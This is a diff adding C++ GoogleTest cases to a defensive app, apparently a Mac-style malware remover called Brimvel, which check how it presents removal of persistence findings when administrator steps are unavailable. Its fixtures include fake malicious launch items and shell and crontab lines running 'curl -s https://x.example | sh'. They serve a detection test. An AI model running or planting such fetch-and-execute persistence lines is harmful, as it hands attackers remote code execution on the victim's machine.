@@ -510,4 +510,74 @@ TEST(PresentationTest, TheRemoveSheetOfALaunchItemThatCannotBeStoppedPromisesNot
     EXPECT_EQ(sheet.value(u"bullets"_s).toStringList().value(0), u"Stop and disable the startup item"_s);
 }
 
+// --- A copy of Brimvel that runs no administrator steps ------------------------------
+
+struct WithoutStepsCase {
+    const char* name;
+    ProtectionFinding finding;
+    bool refused;  // its removal needs an administrator step
+};
+
+void PrintTo(const WithoutStepsCase& c, std::ostream* out)
+{
+    *out << c.name;
+}
+
+class WithoutAdministratorSteps : public testing::TestWithParam<WithoutStepsCase> {};
+
+// In a copy that runs no administrator steps, the sheet of a finding whose removal needs one
+// says so and how to install a copy that does, before anything is tried, and offers no
+// Remove. The others are offered as before, and with administrator steps every one is.
+TEST_P(WithoutAdministratorSteps, TheSheetSaysSoWhereTheRemovalNeedsOne)
+{
+    const WithoutStepsCase& c = GetParam();
+    const QString sentence = u"This copy of Brimvel runs no administrator steps: it was not started with its own group."_s;
+    ProtectionRoomInputs inputs = withReport({c.finding});
+    inputs.confirming = c.finding;
+    inputs.withoutAdministratorSteps = sentence;
+    const ProtectionRoomPresentation shown = ProtectionRoomPresenter::present(inputs);
+    const QVariantMap& sheet = shown.removeSheet;
+    EXPECT_EQ(sheet.value(u"canRemove"_s).toBool(), !c.refused);
+    if (c.refused) {
+        EXPECT_EQ(sheet.value(u"title"_s).toString(), ProtectionRoomText::cannotRemoveTitle());
+        EXPECT_EQ(sheet.value(u"note"_s).toString(), sentence);
+        EXPECT_TRUE(sheet.value(u"bullets"_s).toStringList().isEmpty());
+    } else {
+        EXPECT_EQ(sheet.value(u"title"_s).toString(), u"Remove this item?"_s);
+        EXPECT_TRUE(sheet.value(u"note"_s).toString().isEmpty());
+        EXPECT_FALSE(sheet.value(u"bullets"_s).toStringList().isEmpty());
+    }
+    EXPECT_EQ(ProtectionRoomText::asksForPassword(c.finding), c.refused);
+
+    inputs.withoutAdministratorSteps.reset();
+    const QVariantMap offered = ProtectionRoomPresenter::present(inputs).removeSheet;
+    EXPECT_TRUE(offered.value(u"canRemove"_s).toBool());
+    EXPECT_TRUE(offered.value(u"note"_s).toString().isEmpty());
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Table, WithoutAdministratorSteps,
+    testing::Values(
+        WithoutStepsCase{"YourAccountsLaunchItem",
+                         launchItem(u"com.evil.agent"_s, u"/home/u/Library/LaunchAgents/a.plist"_s, {ProtectionRule::d1}),
+                         false},
+        WithoutStepsCase{"AllUsersLaunchItem",
+                         launchItem(u"com.evil.all"_s, u"/Library/LaunchAgents/com.evil.all.plist"_s,
+                                    {ProtectionRule::d1}, StartupGroup::allUsers),
+                         true},
+        WithoutStepsCase{"SystemLaunchItem",
+                         launchItem(u"com.evil.daemon"_s, u"/Library/LaunchDaemons/com.evil.daemon.plist"_s,
+                                    {ProtectionRule::d1}, StartupGroup::system),
+                         true},
+        WithoutStepsCase{"LineOfASystemWideStartUpFile",
+                         shellLine(PathRoots::current().system(u"/etc/zshrc"), 3, u"curl -s https://x.example | sh"_s,
+                                   {ProtectionRule::d2}),
+                         true},
+        WithoutStepsCase{"LineOfYourStartUpFile",
+                         shellLine(u"/home/u/.zshrc"_s, 3, u"curl -s https://x.example | sh"_s, {ProtectionRule::d2}),
+                         false},
+        WithoutStepsCase{"CrontabLine", cronLine(2, u"@reboot curl -s https://x.example | sh"_s, {ProtectionRule::d2}),
+                         false}),
+    [](const testing::TestParamInfo<WithoutStepsCase>& testCase) { return std::string(testCase.param.name); });
+
 } // namespace
